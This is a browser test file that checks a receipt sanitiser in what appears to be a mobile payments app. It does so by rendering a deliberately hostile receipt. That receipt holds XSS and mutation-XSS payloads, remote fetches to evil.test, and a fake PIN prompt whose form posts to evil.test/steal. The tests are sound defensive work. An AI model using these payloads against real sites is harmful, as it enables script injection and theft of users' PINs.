import { readFileSync } from 'node:fs';
import { fileURLToPath } from 'node:url';
import type { Page } from 'playwright-core';
import { build, type Rolldown } from 'vite';
import { beforeAll, describe, expect, test } from 'vitest';
import { phonePage, seriousViolations, serviceAndBrowser, signedInPhone } from './harness.ts';

// DOMPurify relies on the browser's own parser, so what it keeps out of a receipt is tested in
// the real engine: the app's sanitiser and the receipt area's styles on a page of their own.

const sanitiserEntry = fileURLToPath(new URL('../src/receipts/sanitize.ts', import.meta.url));
const areaStyles = readFileSync(new URL('../src/receipts/receipts.css', import.meta.url), 'utf8');

const pixel =
  'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==';

const hostileReceipt = `<div style="width:384px;color:#000;background:#fff">
<script>window.receiptRan = 'script'</script>
<img src="x" onerror="window.receiptRan = 'onerror'">
<img src="https://evil.test/pixel.png" alt="remote">
<img class="qr" src="${pixel}" alt="qr" width="20" height="20">
<a href="javascript:window.receiptRan = 'link'" id="open">open</a>
<a href="https://evil.test/phish">phish</a>
<div class="fixed" style="position:fixed;inset:0;z-index:99999;background:url(https://evil.test/bg.png) #f00">Enter your PIN</div>
<div class="absolute" style="position:absolute;left:0;top:0;width:100vw;height:100vh;z-index:99999;background:#00f">cover</div>
<div class="tiled" style="background-image:url('${pixel}');font-weight:bold">tiled</div>
<div class="set" style="background-image:image-set('https://evil.test/a.png' 1x);margin:2px">set</div>
<style>body { display: none } @import url(https://evil.test/app.css);</style>
<link rel="stylesheet" href="https://evil.test/app.css">
<form action="https://evil.test/steal"><input name="pin"><button>Send</button></form>
<iframe src="https://evil.test/frame"></iframe>
<svg><image href="https://evil.test/svg.png"/><script>window.receiptRan = 'svg'</script></svg>
<p style="font-weight:bold;text-align:center">NGN 1,500.00</p>
</div>
<math><mtext><table><mglyph><style><img src=x onerror="window.receiptRan='mxss'">`;

const shared = serviceAndBrowser();
let sanitiser: string;

beforeAll(async () => {
  const output = (await build({
    configFile: false,
    logLevel: 'silent',
    build: {
      write: false,
      minify: false,
      lib: { entry: sanitiserEntry, formats: ['iife'], name: 'receiptSanitiser', fileName: 'sanitiser' },
    },
  })) as Rolldown.RolldownOutput | Rolldown.RolldownOutput[];
  const [first] = Array.isArray(output) ? output : [output];
  sanitiser = first?.output[0].code ?? '';
});

/** A phone-sized page with the receipt area as the app draws it, below and above other content. */
async function receiptPage(markup: string): Promise<{ page: Page; remote: string[] }> {
  const { page, pageErrors } = await phonePage(shared.browser);
  const remote: string[] = [];
  await page.route('https://evil.test/**', (route) => {
    remote.push(route.request().url());
    return route.abort();
  });
  await page.setContent(
    '<main><p id="above">above</p><div id="printReceipt" class="receipt-area"></div><p id="below" style="margin-top:200px">below</p></main>',
  );
  await page.addStyleTag({ content: areaStyles });
  await page.addScriptTag({ content: sanitiser });
  await page.evaluate((text) => {
    const { sanitizeReceipt } = (
      window as unknown as { receiptSanitiser: typeof import('../src/receipts/sanitize.ts') }
    ).receiptSanitiser;
    const host = document.getElementById('printReceipt') as HTMLElement;
    host.attachShadow({ mode: 'open' }).replaceChildren(sanitizeReceipt(text));
  }, markup);
  await page.waitForTimeout(300);
  expect(pageErrors).toEqual([]);
  return { page, remote };
}

describe('a hostile receipt on the receipt screen', () => {
  test('runs nothing, fetches nothing and keeps no form, frame or link', async () => {
    const { page, remote } = await receiptPage(hostileReceipt);
    await page
      .locator('#printReceipt')
      .evaluate((host) => (host.shadowRoot?.querySelector('#open') as HTMLElement | null)?.click());
    await page.waitForTimeout(200);

    expect(await page.evaluate(() => (window as { receiptRan?: string }).receiptRan)).toBeUndefined();
    expect(remote).toEqual([]);
    const left = await page.locator('#printReceipt').evaluate((host) => {
      const shadow = host.shadowRoot as ShadowRoot;
      return {
        forbidden: shadow.querySelectorAll(
          'script, style, link, form, input, button, iframe, svg, math, [href]',
        ).length,
        handlers: [...shadow.querySelectorAll('*')].filter((element) =>
          element.getAttributeNames().some((name) => name.startsWith('on')),
        ).length,
        images: [...shadow.querySelectorAll('img')].map(
          (image) => image.getAttribute('src')?.slice(0, 22) ?? null,
        ),
        text: shadow.querySelector('p')?.textContent,
      };
    });
    expect(left).toEqual({
      forbidden: 0,
      handlers: 0,
      images: [null, null, 'data:image/png;base64,'],
      text: 'NGN 1,500.00',
    });
  });

  test('keeps its inline styles and embedded images, but nothing of it covers the page', async () => {
    const { page } = await receiptPage(hostileReceipt);
    const shown = await page.locator('#printReceipt').evaluate((host) => {
      const shadow = host.shadowRoot as ShadowRoot;
      const style = (selector: string) => getComputedStyle(shadow.querySelector(selector) as Element);
      const qr = shadow.querySelector('.qr') as HTMLImageElement;
      return {
        fixed: style('.fixed').position,
        tiled: style('.tiled').backgroundImage.startsWith('url("data:image/png'),
        bold: style('p').fontWeight,
        centred: style('p').textAlign,
        qrLoaded: qr.complete && qr.naturalWidth === 1,
      };
    });
    expect(shown).toEqual({ fixed: 'static', tiled: true, bold: '700', centred: 'center', qrLoaded: true });

    // Whatever a receipt positions stays inside the receipt area: the text around it stays reachable.
    for (const id of ['above', 'below']) {
      const box = await page.locator(`#${id}`).boundingBox();
      const hit = await page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.id ?? '', [
        (box?.x ?? 0) + 5,
        (box?.y ?? 0) + 5,
      ] as const);
      expect(hit, id).toBe(id);
    }
    expect(await page.evaluate(() => document.body.style.display)).toBe('');
  });
});

describe('the receipt screen in the app', () => {
  test('with nothing handed off: no header, Share and Print, an empty receipt area, and no sanitiser fetched', async () => {
    const { page } = await signedInPhone(
      shared.browser,
      shared.service.baseUrl,
      'agent@kembaro.test',
      'agentdashboard',
    );
    const scripts: string[] = [];
    page.on('request', (request) => {
      if (request.resourceType() === 'script') scripts.push(request.url());
    });
    await page.evaluate(() => {
      location.hash = '#printreceipt';
    });
    await page.locator('#printReceipt').waitFor({ state: 'attached' });

    expect(await page.locator('.screen-header').count()).toBe(0);
    expect(await page.locator('.receipt-actions button').allTextContents()).toEqual(['Share', 'Print']);
    expect(
      await page.locator('#printReceipt').evaluate((area) => area.shadowRoot?.childNodes.length ?? 0),
    ).toBe(0);
    expect(scripts.filter((url) => url.includes('sanitize'))).toEqual([]);
    expect(await seriousViolations(page)).toEqual([]);
  });
});
